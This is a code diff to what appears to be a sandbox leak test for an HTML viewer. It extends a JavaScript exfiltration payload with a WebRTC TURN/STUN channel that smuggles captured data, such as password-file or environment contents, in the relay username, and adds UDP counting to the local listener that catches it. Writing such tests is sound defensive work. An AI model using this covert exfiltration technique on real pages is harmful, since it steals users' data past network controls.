@@ -62,6 +62,20 @@ function sendOut(data) {{
   try {{ navigator.sendBeacon(target, data); }} catch (e) {{}}
   try {{ new EventSource(target); }} catch (e) {{}}
   try {{ new Image().src = target + 'i?' + encodeURIComponent(data); }} catch (e) {{}}
+  // Real-time communication, made by the engine itself: a relay server over TCP and a STUN
+  // server over UDP, with the data as the user name, from this page and from a fresh frame's
+  // own interfaces.
+  const frame = document.createElement('iframe');
+  document.body.appendChild(frame);
+  for (const Connection of [window.RTCPeerConnection, frame.contentWindow.RTCPeerConnection]) {{
+    try {{
+      const connection = new Connection({{iceServers: [
+        {{urls: 'turn:127.0.0.1:{port}?transport=tcp', username: data.slice(0, 200), credential: 'x'}},
+        {{urls: 'stun:127.0.0.1:{port}'}}]}});
+      connection.createDataChannel('leak');
+      connection.createOffer().then(offer => connection.setLocalDescription(offer)).catch(() => {{}});
+    }} catch (e) {{}}
+  }}
 }}
 function leaked(text) {{
   return typeof text === 'string' && (text.includes('root:') || text.includes('PATH=') || text.includes('секрет'));
@@ -102,18 +116,33 @@ def leak_course(root, port, home, page_path="html/001f.htm"):
 
 
 class ListeningSocket:
-    """A TCP server on 127.0.0.1 that counts the connections and bytes that reach it."""
+    """A TCP server on 127.0.0.1 (or the given address) that counts the connections and bytes
+    that reach it."""
 
-    def __init__(self):
+    def __init__(self, address="127.0.0.1"):
         self.server = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
         self.server.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
-        self.server.bind(("127.0.0.1", 0))
+        self.server.bind((address, 0))
         self.server.listen(16)
         self.port = self.server.getsockname()[1]
+        # UDP on the same port number: datagrams count as connections too.
+        self.datagrams = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+        self.datagrams.bind((address, self.port))
         self.connections = 0
         self.bytes = 0
         self.lock = threading.Lock()
         threading.Thread(target=self._accept, daemon=True).start()
+        threading.Thread(target=self._receive, daemon=True).start()
+
+    def _receive(self):
+        while True:
+            try:
+                data = self.datagrams.recv(65536)
+            except OSError:
+                return
+            with self.lock:
+                self.connections += 1
+                self.bytes += len(data)
 
     def _accept(self):
         while True:
@@ -139,6 +168,7 @@ class ListeningSocket:
 
     def close(self):
         self.server.close()
+        self.datagrams.close()
 
 
 # The links page: one block per link, stacked from the top of the view.
